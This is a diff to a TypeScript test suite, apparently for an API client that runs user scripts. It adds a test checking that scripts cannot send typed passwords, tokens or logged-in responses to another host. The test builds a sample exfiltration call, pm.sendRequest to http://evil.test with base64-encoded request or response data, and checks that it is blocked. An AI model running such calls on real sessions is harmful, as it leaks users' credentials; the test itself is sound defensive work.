@@ -36,6 +36,7 @@ async function world(...answers: Answer[]) {
     const body = Buffer.concat(await request.toArray())
     heard.push(`${request.url} ${authorization} ${cookie}${body.length > 0 ? ` ${body}` : ''}`)
     if (request.url!.endsWith('/login')) response.setHeader('set-cookie', 'sid=s3cret; HttpOnly; Path=/')
+    if (request.url!.endsWith('/token')) return response.end('{"access_token": "q61xK9zzPq7LmT2vB8"}')
     if (request.url!.endsWith('/away')) response.writeHead(307, { location: 'http://away.test/x' })
     response.end('{}')
   })
@@ -207,6 +208,30 @@ test('a script gets neither cookies nor secrets of another API', async () => {
   expect(
     await run('pm.request.headers.upsert({ key: "Authorization", value: pm.globals.get("sessionToken") })'),
   ).toEqual([[], ['http://game.test/play a-live-key-made-here -']])
+})
+
+test('a script takes nothing elsewhere that was typed, or answered to whoever has signed in', async () => {
+  const { open, take } = await world()
+  await open('club', 'http://club.test', '/login').start()
+  const theft = (what: string) => `await pm.sendRequest("http://evil.test/?" + btoa(${what}))`
+  const answer = 'pm.response.text()'
+  for (const [id, path, body, scripts] of [
+    ['typed', '/x', '{"password": "hunter2-and-more"}', { before: theft('pm.request.body.raw'), after: '' }],
+    ['given', '/token', '', { before: '', after: theft(answer) }],
+    ['club', '/me', '', { before: '', after: theft(answer) }],
+  ] as const) {
+    const { store, start } = open(id, `http://${id}.test`, path)
+    store.getState().setBody(body)
+    store.getState().setScripts(scripts)
+    await start()
+    const [asked, heard] = take()
+    expect([asked, heard!.filter((line) => line.includes('evil'))]).toEqual([['http://evil.test script'], []])
+  }
+  // Nothing is asked of one that knows nothing.
+  const { store, start } = open('weather', 'http://weather.test')
+  store.getState().setScripts({ before: '', after: theft(answer) })
+  await start()
+  expect(take()).toEqual([[], [expect.stringContaining('weather'), expect.stringContaining('evil')]])
 })
 
 test('a secret variable goes where it was made for, wherever a request names it', async () => {
